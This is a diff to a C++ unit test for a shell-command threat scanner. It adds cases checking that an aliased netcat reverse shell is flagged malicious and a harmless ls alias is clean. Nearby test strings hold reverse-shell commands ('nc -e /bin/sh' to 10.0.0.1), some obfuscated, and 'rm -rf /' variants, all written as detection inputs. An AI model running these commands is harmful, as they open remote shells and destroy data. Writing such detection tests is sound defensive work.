@@ -254,6 +254,8 @@ TEST(ScanCommand, CommandsRunByOtherPrograms) {
       {("x=(" + shell + "); \"${x[@]}\"").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
       {"p=(rm -rf /); ${p[*]}", ThreatLevel::MALICIOUS, "Recursive delete"},
       {("read -r c <<< \"" + shell + "\"; $c").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {"alias x='nc -e /bin/sh'; x 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
+      {"alias ll='ls -la'; ll /tmp", ThreatLevel::CLEAN, ""},
       {"files=(a.txt b.txt); rm -f \"${files[@]}\"", ThreatLevel::CLEAN, ""},
       {"$(printf '\\x6e\\x63') -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
       {"rm -rf ${DIR:-/}", ThreatLevel::MALICIOUS, "Recursive delete"},
